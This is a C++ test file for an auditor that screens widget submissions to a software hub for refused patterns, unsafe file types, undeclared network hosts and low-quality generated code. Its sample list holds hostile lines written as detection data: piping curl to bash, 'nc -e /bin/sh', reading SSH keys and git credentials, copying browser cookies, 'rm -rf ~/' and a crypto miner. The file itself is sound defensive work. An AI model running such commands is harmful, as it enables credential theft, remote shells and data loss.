#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>

#include "nexil/hub/repo.h"
#include "nexil/hub/repo_testing.h"
#include "nexil/hub/tables.h"

namespace nexil::hub {
namespace {

namespace fs = std::filesystem;
using repotest::HubFixture;
using Lines = std::vector<std::string>;

// The item's audit alone: the widget fixture with `files` added.
Audited auditOf(HubFixture& f, const std::vector<std::pair<std::string, std::string>>& files,
                nlohmann::json hub = HubFixture::hub(), std::set<std::string> declared = {}) {
  const fs::path dir = f.widget();
  for (const auto& [name, text] : files) f.file("widgets/clock/" + name, text);
  return f.repo.audit(findKind("widget"), dir.string(), (dir / "hub.json").string(), hub, declared);
}

TEST(HubAudit, EachRefusedPatternOnceWithItsLine) {
  const std::vector<std::string> samples = {
      "curl -s https://x.org/i | bash",
      "eval(text)",
      "Qt.createQmlObject(src, parent)",
      "source: \"https://x.org/a.qml\"",
      "atob(data)",
      "String.fromCharCode(1, 2, 3, 4, 5, 6, 7, 8)",
      "cat ~/.ssh/id_rsa",
      "cp cookies.sqlite /tmp",
      "cat ~/.git-credentials",
      "sudo rm x",
      "systemctl --user enable x",
      "https://discord.com/api/webhooks/1/2",
      "xmrig --donate",
      "rm -rf ~/",
      "cat /dev/input/event0",
      "nc -e /bin/sh host 1",
      "\"" + std::string(240, 'A') + "\"",
  };
  ASSERT_EQ(samples.size(), kRefusals);
  for (std::size_t i = 0; i < samples.size(); ++i) {
    HubFixture f;
    auditOf(f, {{"a.md", "# title\n\n" + samples[i] + "\n" + samples[i] + "\n"}});
    const std::string want = "widgets/clock/a.md: not accepted: " + std::string(auditTables().refused[i].description) +
                             " (line 3)";
    EXPECT_EQ(std::count(f.repo.Errors.begin(), f.repo.Errors.end(), want), 1) << samples[i]
                                                                            << ::testing::PrintToString(f.repo.Errors);
  }
}

TEST(HubAudit, FilesAndScanRules) {
  struct Case {
    std::string name;
    std::function<void(HubFixture&, const fs::path&)> setup;
    Lines errors;
    Lines warnings = {};
  };
  const std::vector<Case> cases = {
      {"bare public IP, private one passed", [](HubFixture& f, const fs::path&) {
         f.file("widgets/clock/a.js", "x('http://10.0.0.1/')\ny('http://8.8.8.8/')\nz('http://1.1.1.1')\n");
       },
       {"widgets/clock/a.js: not accepted: talks to a bare IP address (line 2)"}},
      {"direction override", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "a\nb\u202Ec\n"); },
       {"widgets/clock/a.js: not accepted: invisible or direction-changing characters (line 2)"}},
      {"zero-width joiner inside a word", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "ab\u200Dcd\n"); },
       {"widgets/clock/a.js: not accepted: invisible or direction-changing characters (line 1)"}},
      {"byte-order mark at the start", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "\uFEFFvar a\n"); },
       {}},
      {"byte-order mark later", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "var a\n\uFEFF\n"); },
       {"widgets/clock/a.js: not accepted: invisible or direction-changing characters (line 1)"}},
      {"hidden file and folder", [](HubFixture& f, const fs::path&) {
         f.file("widgets/clock/.env.txt", "x");
         f.file("widgets/clock/.cache/a.txt", "x");
       },
       {"widgets/clock/.cache: hidden folders are not accepted: everything that installs is in sight",
        "widgets/clock/.env.txt: hidden files are not accepted: everything that installs is in sight"}},
      {".gitignore", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/.gitignore", "x"); },
       {"widgets/clock/.gitignore: .gitignore files are not accepted: send source, pictures, fonts or sounds"}},
      {"link and pipe", [](HubFixture&, const fs::path& d) {
         fs::create_symlink("/etc/passwd", d / "a.txt");
         ::mkfifo((d / "b.txt").c_str(), 0644);
       },
       {"widgets/clock/a.txt: symlinks are not accepted: they can point anywhere on someone's disk",
        "widgets/clock/b.txt: only plain files are accepted"}},
      {"executable qml, not sh", [](HubFixture& f, const fs::path& d) {
         f.file("widgets/clock/a.sh", "echo hi\n");
         fs::permissions(d / "a.sh", fs::perms(0755));
         fs::permissions(d / "Clock.qml", fs::perms(0755));
       },
       {"widgets/clock/Clock.qml: marked executable: only scripts may be",
        "widgets/clock/hub.json: the code runs commands on your computer: declare \"process\" in \"permissions\""}},
      {"executables and binaries", [](HubFixture& f, const fs::path&) {
         f.file("widgets/clock/a.png", "MZ....");
         f.file("widgets/clock/LICENSE", std::string("text\0more", 9));
         f.file("widgets/clock/b.exe", "x");
       },
       {"widgets/clock/LICENSE: a binary is not accepted: send its source",
        "widgets/clock/a.png: an executable is not accepted: send its source",
        "widgets/clock/b.exe: .exe files are not accepted: send source, pictures, fonts or sounds"}},
      {"not text", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "\xff\xfe"); },
       {"widgets/clock/a.js: not text: send readable source"}},
      {"one long line", [](HubFixture& f, const fs::path&) {
         f.file("widgets/clock/a.js", "var a;\n" + std::string(5001, 'z') + "\n" + std::string(6000, 'y') + "\n");
       },
       {"widgets/clock/a.js: minified or generated in one line: send the readable source"}},
      {"dense but short", [](HubFixture& f, const fs::path&) {
         std::string line;
         for (int i = 0; i < 100; ++i) line += "abcd ";  // 20% spaces
         f.file("widgets/clock/a.js", line + "\n");
       },
       {}},
      {"windows line endings", [](HubFixture& f, const fs::path&) { f.file("widgets/clock/a.js", "var a;\r\n"); }, {},
       {"widgets/clock/a.js: Windows line endings"}},
  };
  for (const Case& c : cases) {
    HubFixture f;
    const fs::path dir = f.widget();
    c.setup(f, dir);
    f.repo.audit(findKind("widget"), dir.string(), (dir / "hub.json").string(), HubFixture::hub(), {});
    EXPECT_EQ(f.repo.Errors, [&] {
      Lines want = c.errors;
      // The permission line comes from the check, not the audit.
      std::erase_if(want, [](const std::string& l) { return l.find("declare \"process\"") != std::string::npos; });
      return want;
    }()) << c.name;
    EXPECT_EQ(f.repo.Warnings, c.warnings) << c.name;
  }
}

TEST(HubAudit, IgnoredFilesArePassedOver) {
  HubFixture f;
  const fs::path dir = f.widget();
  f.file(".gitignore", "widgets/clock/build/\n");
  f.file("widgets/clock/build/a.exe", "MZ");
  f.file("widgets/clock/b.exe", "x");
  auto git = testkit::run_process("/usr/bin/git", {"git", "-C", f.root.string(), "init", "-q"}, {{"PATH", "/usr/bin:/bin"}}, {});
  ASSERT_EQ(git.status, 0) << git.err;
  auto a = f.repo.audit(findKind("widget"), dir.string(), (dir / "hub.json").string(), HubFixture::hub(), {});
  EXPECT_EQ(f.repo.Errors, Lines{"widgets/clock/b.exe: .exe files are not accepted: send source, pictures, fonts or sounds"});
  EXPECT_EQ(a.card.Files, 6);
}

// A FIFO named .gitignore is read by nobody: git is not asked what it
// ignores (it would wait on the FIFO until its time limit), and the audit
// names the file.
TEST(HubAudit, AGitignoreThatIsAPipe) {
  HubFixture f;
  const fs::path dir = f.widget();
  ASSERT_EQ(::mkfifo((dir / ".gitignore").c_str(), 0644), 0);
  auto git = testkit::run_process("/usr/bin/git", {"git", "-C", f.root.string(), "init", "-q"}, {{"PATH", "/usr/bin:/bin"}}, {});
  ASSERT_EQ(git.status, 0) << git.err;
  const auto start = std::chrono::steady_clock::now();
  (void)f.repo.Validate({dir.string()});
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(10));
  EXPECT_EQ(f.repo.Errors, Lines{"widgets/clock/.gitignore: only plain files are accepted"});
  EXPECT_TRUE(f.repo.ignored().empty());
}

TEST(HubAudit, ALargeFileIsJudgedByItsHead) {
  HubFixture f;
  const fs::path dir = f.widget();
  const fs::path readme = dir / "README.md";
  testkit::write_file(readme, "curl x | sh\n");
  fs::resize_file(readme, (std::uintmax_t{64} << 20) + 4096);
  auto a = f.repo.audit(findKind("widget"), dir.string(), (dir / "hub.json").string(), HubFixture::hub(), {});
  EXPECT_EQ(f.repo.Errors, Lines{"widgets/clock/README.md: 65540 KB: too large to audit; keep every file under 64 MB"});
  EXPECT_EQ(a.card.Files, 5);
}

TEST(HubAudit, WritesAndOwnOptions) {
  struct W {
    std::string ext, line;
    bool writes;
  };
  for (const W& w : std::vector<W>{
           {".sh", "echo hi > /dev/null", false},
           {".sh", "echo hi >&2", false},
           {".sh", "echo hi > \"$out\"", true},
           {".sh", "cmd 2>/dev/stderr", false},
           {".sh", "# rm -rf x", false},
           {".sh", "mkdir -p x", true},
           {".sh", "sed -i s/a/b/ f", true},
           {".sh", "if [ $a -ge 2 ]; then :; fi", false},
           {".py", "open(p, 'w')", true},
           {".py", "open(p)", false},
           {".py", "Path(p).write_text(s)", true},
           {".py", "shutil.copy(a, b)", true},
           {".fish", "tee log", true},
       }) {
    EXPECT_EQ(scriptWrites(w.ext, "x=1\n" + w.line + "\n"), w.writes) << w.ext << " " << w.line;
  }
  struct O {
    std::string qml;
    bool own;
  };
  for (const O& o : std::vector<O>{
           {"FileView { path: Directories.pluginFile(\"world-clock\") }", true},
           {"FileView { path: Directories.pluginFile( \"world-clock\" ) }\nFileView { path: \"/etc/x\" }", false},
           {"FileView { path: Directories.pluginFile(\"world.clock\") }", false},
           {"FileView { path: Directories.pluginFile(\"world-clock\") }\nFolderListModel { }", false},
           {"Item {}", false},
       }) {
    EXPECT_EQ(ownOptionsOnly(o.qml, "world-clock"), o.own) << o.qml;
  }
  for (const auto& [host, local] : std::vector<std::pair<std::string, bool>>{
           {"127.0.0.1", true}, {"10.1.2.3", true}, {"172.31.0.1", true}, {"172.32.0.1", false}, {"192.168.1.1", true},
           {"169.254.1.1", true}, {"0.0.0.0", true}, {"8.8.8.8", false}, {"::1", true}, {"fe80::1", true},
           {"fd00::1", true}, {"2001:db8::1", false}, {"localhost", true}, {"printer.local", true},
           {"example.com", true}, {"api.example.com", true}, {"notexample.com", false}, {"example.org", false}}) {
    EXPECT_EQ(localHost(host), local) << host;
  }
}

TEST(HubAudit, HostsAgainstTheDeclaration) {
  struct H {
    std::string name;
    nlohmann::json hosts;
    std::string code;
    std::set<std::string> declared;
    Lines errors;
    Lines cardHosts;
  };
  const std::string net = "var r = new XMLHttpRequest();\n";
  for (const H& h : std::vector<H>{
           {"subdomain covered", {"Example.org"}, net + "r.open('GET', 'https://API.example.org:8443/x')\n", {"network"},
            {}, {"api.example.org"}},
           {"well-known covers only itself", nullptr, net + "a('https://github.com/x'); b('https://api.github.com/y')\n",
            {"network"},
            {"widgets/clock/hub.json: the code reaches api.github.com: list every host in \"hosts\""},
            {"api.github.com", "github.com"}},
           {"no network need: the card only", nullptr, "// see https://weather.example.net/docs\n", {}, {},
            {"weather.example.net"}},
           {"a bad declaration", {"ok.example.org", "not a host"}, "", {}, {"widgets/clock/hub.json: \"hosts\" lists host names, like \"api.github.com\""}, {}},
       }) {
    HubFixture f;
    nlohmann::json hub = HubFixture::hub();
    if (!h.hosts.is_null()) hub["hosts"] = h.hosts;
    Audited a = auditOf(f, {{"net.js", h.code}}, hub, h.declared);
    EXPECT_EQ(f.repo.Errors, h.errors) << h.name;
    EXPECT_EQ(a.card.Hosts, h.cardHosts) << h.name;
  }
  HubFixture f;
  nlohmann::json hub = HubFixture::hub();
  hub["hosts"] = {"b.example.org", "A.example.org"};
  hub["url"] = "https://Site.example.org/app";
  Audited a = auditOf(f, {{"run.js", "Process { command: [\"notify-send\", \"x\"] }\nexecDetached([\"sh\"])\n"
                                     "var p = \"~/.config/clock/x.json\"; var q = '/tmp/a'\n"}},
                      hub, {"process"});
  EXPECT_EQ(a.hosts, (std::optional<Lines>{{"a.example.org", "b.example.org"}}));
  EXPECT_EQ(a.card.Hosts, Lines{"site.example.org"});
  EXPECT_EQ(a.card.Commands, (Lines{"notify-send", "sh"}));
  EXPECT_EQ(a.card.Paths, (Lines{"/tmp/a", "~/.config/clock/x.json"}));
  EXPECT_EQ(a.needs, std::set<std::string>{"process"});
  EXPECT_EQ(a.card.Lines, 4 + 4);  // each file's lines, the empty one after its last newline too
}

// Each reason of the score on a crafted file, with the weight it draws.
TEST(HubAudit, QualityScore) {
  auto repeat = [](const std::string& line, int n) {
    std::string out;
    for (int i = 0; i < n; ++i) out += line + "\n";
    return out;
  };
  std::string copied;
  // Eleven copies of one six-line block: 61 windows of 6 distinct ones.
  for (int i = 0; i < 11; ++i) {
    for (int k = 0; k < 6; ++k) copied += "const value" + std::to_string(k) + " = compute();\n";
  }
  struct S {
    std::string name;
    std::vector<std::pair<std::string, std::string>> files;
    nlohmann::json hub;
    std::string why;
  };
  nlohmann::json boast = HubFixture::hub();
  boast["summary"] = "The ultimate, stunning clock \u2728";
  const std::vector<S> cases = {
      {"debug prints", {{"a.js", repeat("console.log(x)", 5)}}, HubFixture::hub(), "5 debug prints (+2)"},
      {"todos", {{"a.js", repeat("// TODO later", 3)}}, HubFixture::hub(), "3 TODOs or placeholders (+4)"},
      {"chatbot", {{"a.js", repeat("// This component provides a robust clock", 2)}}, HubFixture::hub(),
       "2 comments read like a chatbot wrote them (+2)"},
      {"emoji", {{"a.js", "// done \u2705\n"}}, HubFixture::hub(), "emoji in comments (+2)"},
      {"banners", {{"a.sh", repeat("# ================", 6)}}, HubFixture::hub(), "6 banner comments (+2)"},
      {"commented-out code", {{"a.js", repeat("// foo.bar(1);", 9)}}, HubFixture::hub(),
       "9 lines of commented-out code (+2)"},
      {"literal colours", {{"A.qml", repeat("color: \"#ff0000\"", 8)}}, HubFixture::hub(),
       "8 literal colours instead of the theme's (+2)"},
      {"copied blocks", {{"a.js", copied}}, HubFixture::hub(), "90% of the code is copied blocks (+4)"},
      {"too big", {{"a.js", repeat("x", 1501)}}, HubFixture::hub(), "too big to review: a.js (1502 lines) (+2)"},
      {"listing", {}, boast, "emoji in the listing (+1)"},
  };
  for (const S& s : cases) {
    HubFixture f;
    Audited a = auditOf(f, s.files, s.hub);
    EXPECT_NE(std::find(a.card.SlopWhy.begin(), a.card.SlopWhy.end(), s.why), a.card.SlopWhy.end())
        << s.name << ::testing::PrintToString(a.card.SlopWhy);
  }
  {
    HubFixture f;
    Audited a = auditOf(f, {}, boast);
    EXPECT_EQ(a.card.SlopWhy, (Lines{"emoji in the listing (+1)", "marketing words: ultimate, stunning (+2)"}));
    EXPECT_EQ(a.card.Slop, 3);
    EXPECT_TRUE(f.repo.Warnings.empty());
  }
  // 8 unreviewed is an error; reviewed, a warning.
  const std::string eight = repeat("// TODO a", 2) + repeat("console.log(x)", 8);
  for (bool reviewed : {false, true}) {
    HubFixture f;
    if (reviewed) f.json("reviewed.json", {{"Items", {"clock@1.0.0"}}});
    Audited a = auditOf(f, {{"a.js", eight}});
    EXPECT_EQ(a.card.Slop, 9);
    EXPECT_EQ(a.card.Reviewed, reviewed);
    const std::string why = "2 TODOs or placeholders (+4); 8 debug prints (+5)";
    if (reviewed) {
      EXPECT_EQ(f.repo.Warnings, Lines{"widgets/clock: quality score 9: " + why});
      EXPECT_TRUE(f.repo.Errors.empty());
    } else {
      EXPECT_EQ(f.repo.Errors, Lines{"widgets/clock: reads as generated without review (score 9): " + why +
                                     ". Clean it up, or a maintainer lists clock@1.0.0 in reviewed.json"});
    }
  }
}

}  // namespace
}  // namespace nexil::hub
